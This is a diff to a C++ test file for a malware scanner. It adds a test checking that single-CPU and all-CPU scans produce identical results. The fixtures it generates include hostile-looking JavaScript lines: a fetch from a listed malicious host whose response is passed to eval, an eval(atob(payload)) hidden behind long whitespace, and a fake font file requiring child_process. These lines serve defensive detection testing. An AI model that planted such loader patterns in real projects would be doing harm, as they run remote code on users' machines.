@@ -2,6 +2,7 @@
 // Black-box tests of scan and check-staged against small fixture trees.
 #include <gtest/gtest.h>
 #include <httplib.h>
+#include <sched.h>
 #include <signal.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -49,11 +50,11 @@ struct Tree {
   }
   void infect() { write(repo + "/tailwind.config.js", legit + first_signature() + "\n"); }
   CliResult run(std::vector<std::string> args, std::map<std::string, std::string> env = {},
-                std::string cwd = {}) {
+                std::string cwd = {}, std::vector<int> cpus = {}) {
     env.emplace("HOME", home);
     env.emplace("ROOKHOLLOW_HOME", data);
     env.emplace("PATH", home + "/bin:/usr/local/bin:/usr/bin:/bin");
-    return RunCli(args, {.cwd = cwd.empty() ? tmp.path() : cwd, .env = env});
+    return RunCli(args, {.cwd = cwd.empty() ? tmp.path() : cwd, .env = env, .cpus = cpus});
   }
   std::vector<base::json::Json> journal() {
     std::vector<base::json::Json> out;
@@ -142,6 +143,95 @@ TEST(ScanCommand, HostileCheckout) {
   bool raw = false;
   for (const auto& f : (*rep)["findings"]) raw |= f["path"] == t.repo + "/" + name;
   EXPECT_TRUE(raw);
+}
+
+// The texts of a run that may differ between two runs of the same scan: times and durations.
+std::string without_times(const std::string& out) {
+  std::istringstream in(out);
+  std::string kept;
+  for (std::string line; std::getline(in, line);) {
+    if (line.find("Started:") != std::string::npos || line.find("Duration:") != std::string::npos) {
+      continue;
+    }
+    kept += line + "\n";
+  }
+  return kept;
+}
+
+std::string report_without_times(const std::string& path) {
+  auto rep = base::json::Parse(*base::fs::ReadFile(path));
+  EXPECT_TRUE(rep.has_value());
+  if (!rep) return "";
+  rep->erase("generated");
+  (*rep)["stats"].erase("scan_duration");
+  (*rep)["stats"].erase("start_time");
+  return rep->dump();
+}
+
+std::string journal_without_times(const std::string& data) {
+  std::ifstream in(data + "/journal.jsonl");
+  std::string kept;
+  for (std::string line; std::getline(in, line);) {
+    auto e = base::json::Parse(line);
+    EXPECT_TRUE(e.has_value()) << line;
+    if (!e) continue;
+    e->erase("ts");
+    e->erase("sweep");
+    if (e->contains("data")) (*e)["data"].erase("seconds");
+    kept += e->dump() + "\n";
+  }
+  return kept;
+}
+
+// Infected projects (the benchmark's kinds of fixtures among many clean files) scanned on one
+// CPU and on all of them: the same console output, report, journal and exit code.
+TEST(ScanCommand, OneCpuAndAllCpusScanAlike) {
+  cpu_set_t mask;
+  CPU_ZERO(&mask);
+  ASSERT_EQ(::sched_getaffinity(0, sizeof mask, &mask), 0);
+  if (CPU_COUNT(&mask) < 2) GTEST_SKIP() << "one CPU only";
+  int first = 0;
+  while (!CPU_ISSET(first, &mask)) ++first;
+
+  Tree t;
+  auto iocs = *base::json::Parse(
+      *base::fs::ReadFile(std::string(RH_SOURCE_DIR) + "/src/iocs/embed/iocs.json"));
+  const std::string legit = "module.exports = {\n  theme: { extend: {} },\n};\n";
+  const std::string root = t.tmp.path() + "/projects";
+  for (int p = 0; p < 4; ++p) {
+    const std::string proj = root + "/app" + std::to_string(p);
+    write(proj + "/package.json", "{\"name\":\"app\"}\n");
+    write(proj + "/tailwind.config.js",
+          legit + std::string(200, ' ') + iocs["literal_signatures"][p].get<std::string>() + "\n");
+    for (int d = 0; d < 5; ++d) {
+      for (int f = 0; f < 30; ++f) {
+        const int n = (p * 5 + d) * 30 + f;
+        std::string text = "export const v" + std::to_string(n) + " = " + std::to_string(n) + ";\n";
+        if (n % 19 == 0) text += "const k='" + iocs["xor_keys"][n % 2].get<std::string>() + "';\n";
+        if (n % 23 == 0) {
+          text += "fetch('https://" + iocs["malicious_hosts"][n % 2].get<std::string>() +
+                  "/x').then(r => r.text()).then(eval);\n";
+        }
+        if (n % 29 == 0) text += std::string(180, ' ') + "eval(atob(payload));\n";
+        write(proj + "/src/m" + std::to_string(d) + "/f" + std::to_string(f) + ".js", text);
+      }
+    }
+    write(proj + "/public/fonts/icons.woff2", "const a = require('child_process');\n");
+  }
+
+  const std::string json = t.tmp.path() + "/out.json";
+  const std::vector<std::string> args = {"scan", "--no-system", "--json", json, root};
+  const std::string data1 = t.tmp.path() + "/data1";
+  CliResult one = t.run(args, {{"ROOKHOLLOW_HOME", data1}}, root, {first});
+  const std::string report1 = report_without_times(json);
+  CliResult all = t.run(args, {}, root);
+  EXPECT_EQ(one.code, 1) << one.out;
+  EXPECT_EQ(all.code, one.code);
+  EXPECT_EQ(without_times(all.out), without_times(one.out));
+  EXPECT_EQ(report_without_times(json), report1);
+  EXPECT_EQ(journal_without_times(t.data), journal_without_times(data1));
+  EXPECT_NE(report1.find("hidden_code"), std::string::npos);
+  EXPECT_NE(report1.find("fake_font_loader"), std::string::npos);
 }
 
 TEST(ScanCommand, OptionErrorsGoToStandardError) {
